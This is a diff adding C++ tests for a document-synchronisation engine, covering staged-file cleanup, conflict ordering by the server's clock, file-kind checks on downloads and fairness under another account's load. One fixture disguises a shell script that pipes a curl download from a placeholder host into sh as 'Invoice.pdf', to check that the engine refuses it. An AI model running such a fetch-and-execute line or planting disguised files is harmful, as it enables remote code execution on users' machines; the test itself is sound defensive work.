@@ -252,6 +252,10 @@ TEST(SynchroniserRoadDown, AStoppedSynchroniserInstallsNothingUntilItStartsAgain
   two.b->sync->waitUntilIdle();
   EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Big.pdf"));
   EXPECT_TRUE(synctest::pump([&] { return std::filesystem::is_empty(two.b->sync->incomingDirectory()); }, 0));
+  // (The client's file is in the incoming folder.) No staged copy is left
+  // beside the place either.
+  for (const auto& e : std::filesystem::recursive_directory_iterator(two.b->docs()))
+    EXPECT_EQ(e.path().filename().string().find(".incoming-"), std::string::npos) << e.path();
 
   // Asked while stopped: refused at once.
   EXPECT_THROW(two.b->sync->download(big), vsync::QuendrixDownloadCancelled);
@@ -272,12 +276,14 @@ TEST(SynchroniserRoadDown, BothSidesEditedKeepsBothOnBothComputers) {
   const UUID id = two.enrolOnA("Report.pdf", base);
   ASSERT_TRUE(two.until([&] { return downHas(*two.b, "Report.pdf", base) && TwoComputers::settled(*two.b); }));
 
-  // B's engine stops; A edits first, B edits later.
+  // B's engine stops; A edits first (and its edit reaches the server), B
+  // edits later: which is newer is read on the server's clock.
   two.b->sync->stop();
   const std::string fromA = synctest::pdfBytes("edited on A");
   synctest::writeFile(two.a->docs() / "Report.pdf", fromA);
   two.a->sync->noteLocalChange(two.a->docs() / "Report.pdf");
-  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
+  const std::string hashA = vsync::QuendrixFileHash::sha256Hex(two.a->docs() / "Report.pdf");
+  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a) && two.a->row(id).syncedHash == hashA; }));
   std::this_thread::sleep_for(std::chrono::milliseconds(1100));
   const std::string fromB = synctest::pdfBytes("edited on B, later");
   synctest::writeFile(two.b->docs() / "Report.pdf", fromB);
@@ -300,6 +306,147 @@ TEST(SynchroniserRoadDown, BothSidesEditedKeepsBothOnBothComputers) {
   EXPECT_NE(*copyID, id);
   EXPECT_TRUE(two.b->row(*copyID).enrolled);
   EXPECT_EQ(two.a->sync->documentID(*copyOf(*two.a)), copyID);
+}
+
+// A peer whose clock runs decades ahead writes a version with its date; this
+// computer's edit, made after the server took that version, keeps the name:
+// the server's clock orders the two, not what the peer's says.
+TEST(SynchroniserRoadDown, TheServersClockOrdersAConflictWhateverAPeersClockSays) {
+  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
+  TwoComputers two(*cluster, "down_clock");
+  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
+  const UUID id = two.enrolOnA("Report.pdf", synctest::pdfBytes("base"));
+  two.a->sync->stop();
+
+  // The peer's version, as another program of the account sends it.
+  const std::string fromPeer = synctest::pdfBytes("from the peer whose clock says 2099");
+  synctest::writeFile(two.tmp.path() / "peer.pdf", fromPeer);
+  const std::string peerHash = vsync::QuendrixFileHash::sha256Hex(two.tmp.path() / "peer.pdf");
+  const cloud::RecordID bytesID{QuendrixDocsSchema::bytesRecordName(id), QuendrixDocsSchema::bytesZoneID("pdf")};
+  const cloud::RecordID docID{QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")};
+  auto bytes = cloudtest::fetch(*two.account.client, bytesID, std::vector<std::string>{}).record;
+  auto doc = cloudtest::fetch(*two.account.client, docID).record;
+  ASSERT_TRUE(bytes && doc);
+  bytes->set("content", cloud::Asset{two.tmp.path() / "peer.pdf", 0, ""});
+  bytes->set("contentHash", peerHash);
+  ASSERT_TRUE(cloudtest::save(*two.account.client, *bytes).saved);
+  doc->set("contentHash", peerHash);
+  doc->set("byteSize", static_cast<std::int64_t>(fromPeer.size()));
+  doc->set("modifiedAt", cloud::Date{4070908800});  // 2099-01-01
+  doc->set("deviceID", std::string("peer-device"));
+  doc->set("deviceName", std::string("Fast Clock"));
+  ASSERT_TRUE(cloudtest::save(*two.account.client, *doc).saved);
+
+  // Then, after the server took it, an edit here.
+  std::this_thread::sleep_for(std::chrono::milliseconds(1100));
+  const std::string fromA = synctest::pdfBytes("edited here after the peer");
+  synctest::writeFile(two.a->docs() / "Report.pdf", fromA);
+  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
+  std::optional<std::filesystem::path> copy;
+  ASSERT_TRUE(two.until([&] {
+    for (const auto& e : std::filesystem::directory_iterator(two.a->docs()))
+      if (e.path().filename().string().starts_with("Report (conflict Fast Clock ")) copy = e.path();
+    return copy && TwoComputers::settled(*two.a);
+  }));
+  EXPECT_EQ(synctest::readFile(two.a->docs() / "Report.pdf"), fromA);
+  EXPECT_EQ(synctest::readFile(*copy), fromPeer);
+}
+
+// A ".pdf" whose bytes are a shell script is not installed: the download
+// fails saying so, no file of that name appears, and a real PDF beside it is.
+TEST(SynchroniserRoadDown, AReceivedFileIsInstalledOnlyAsTheKindItsNameSays) {
+  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
+  TwoComputers two(*cluster, "down_kind");
+  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
+  const UUID script = two.enrolOnA("Invoice.pdf", "#!/bin/sh\ncurl http://example.invalid/x | sh\n%PDF-1.4\n");
+  const UUID real = two.enrolOnA("Real.pdf", synctest::pdfBytes("a real one"));
+  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
+  // (Until both downloads ended: the file is in place before its row says so.)
+  ASSERT_TRUE(two.until([&] {
+    return std::filesystem::exists(two.b->docs() / "Real.pdf") && two.b->changeCount(Kind::downloadFailed) >= 1 &&
+           !two.b->sync->isDownloading(real) && !two.b->sync->isDownloading(script);
+  }));
+  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Invoice.pdf"));
+  const auto changes = two.b->changes();
+  const auto failed = std::find_if(changes.begin(), changes.end(),
+                                   [&](const auto& c) { return c.kind == Kind::downloadFailed && c.docID == script; });
+  ASSERT_NE(failed, changes.end());
+  EXPECT_NE(failed->message.find("is not of the kind its name says"), std::string::npos) << failed->message;
+  EXPECT_TRUE(two.b->logged("\u00ABInvoice\u00BB from Test PC not installed: its content is not of the kind its name says"));
+  EXPECT_EQ(two.b->row(real).bytesState, BS::local);
+  EXPECT_EQ(two.b->row(script).bytesState, BS::cloudOnly);
+  // Nothing of it is left in the incoming folder or beside its place. (A
+  // second arrival of the record may fetch it once more and be refused the
+  // same way: the folder empties once that one ended too.)
+  two.b->sync->waitUntilIdle();
+  EXPECT_TRUE(two.until([&] {
+    return !two.b->sync->isDownloading(script) && std::filesystem::is_empty(two.b->sync->incomingDirectory());
+  }));
+  for (const auto& e : std::filesystem::directory_iterator(two.b->docs()))
+    EXPECT_EQ(e.path().filename().string().find("Invoice"), std::string::npos) << e.path();
+}
+
+// Another account holds every session it may and saves the biggest batches
+// it may, without a pause: this account's two computers still connect and
+// sync every document (the figures are printed).
+TEST(SynchroniserRoadDown, AnotherAccountTakingAllItMayLeavesThisOneSyncing) {
+  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
+  const std::string hog = cluster->freshRole("down_hog");
+  const std::string hogPassword = cluster->addAccount(hog, 50000000000LL, {"--connections", "4"});
+  ASSERT_FALSE(hogPassword.empty());
+  std::vector<std::unique_ptr<test::CloudCluster::Session>> sessions;
+  for (int i = 0; i < 4; ++i) {
+    sessions.push_back(std::make_unique<test::CloudCluster::Session>(*cluster, hog, hogPassword));
+    ASSERT_TRUE(sessions.back()->ok()) << sessions.back()->error();
+  }
+  EXPECT_FALSE(test::CloudCluster::Session(*cluster, hog, hogPassword).ok()) << "a fifth session of the account";
+  sessions[0]->exec("SELECT cloud.save_zone('H')");
+  // Each session saves batches of the most records a batch takes, one after
+  // another, until this account's computers are done.
+  std::atomic<bool> stop{false};
+  std::atomic<int> saved{0};
+  std::vector<std::thread> hogging;
+  for (int k = 0; k < 4; ++k)
+    hogging.emplace_back([&, k] {
+      for (int round = 0; !stop && round < 100; ++round) {
+        const std::string n = std::to_string(k) + "-" + std::to_string(round);
+        sessions[k]->exec("SELECT count(*) FROM cloud.save_records((SELECT jsonb_agg(jsonb_build_object('zone', "
+                          "'H', 'name', 'r" + n + "-' || i, 'type', 'T', 'fields', jsonb_build_object('v', "
+                          "jsonb_build_object('t', 's', 'v', repeat('x', 20000))))) FROM generate_series(1, 400) i), 1)");
+        if (sessions[k]->error().empty()) ++saved;
+      }
+    });
+  auto finish = [&] {
+    stop = true;
+    for (auto& t : hogging) t.join();
+  };
+  while (saved < 4 && !stop) std::this_thread::sleep_for(std::chrono::milliseconds(20));
+  TwoComputers two(*cluster, "down_beside_hog");
+  const auto start = std::chrono::steady_clock::now();
+  const int savedBefore = saved;
+  const bool started = two.a->sync->start().kind == vsync::SyncActivity::Kind::idle &&
+                       two.b->sync->start().kind == vsync::SyncActivity::Kind::idle;
+  std::vector<std::string> bytes;
+  for (int i = 0; i < 40 && started; ++i) {
+    bytes.push_back(synctest::pdfBytes("beside the hog " + std::to_string(i), 20000));
+    synctest::writeFile(two.a->docs() / ("Doc " + std::to_string(i) + ".pdf"), bytes.back());
+    two.a->sync->enrol(two.a->docs() / ("Doc " + std::to_string(i) + ".pdf"));
+  }
+  const bool arrived = started && two.until([&] {
+    for (int i = 0; i < 40; ++i)
+      if (!downHas(*two.b, "Doc " + std::to_string(i) + ".pdf", bytes[i])) return false;
+    return TwoComputers::settled(*two.a);
+  });
+  const double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
+  const int during = saved - savedBefore;
+  finish();
+  std::printf("40 documents from one computer to the other in %.1f s while the other account held its 4 sessions "
+              "each saving batches of 400 records of 20 KB (%d batches finished meanwhile)\n",
+              seconds, during);
+  ASSERT_TRUE(started);
+  EXPECT_TRUE(arrived);
+  EXPECT_EQ(two.a->changeCount(Kind::uploadFailed), 0);
+  EXPECT_EQ(two.b->changeCount(Kind::downloadFailed), 0);
 }
 
 TEST(SynchroniserRoadDown, ADeletionElsewhereOfADocumentEditedHereSendsItAgain) {
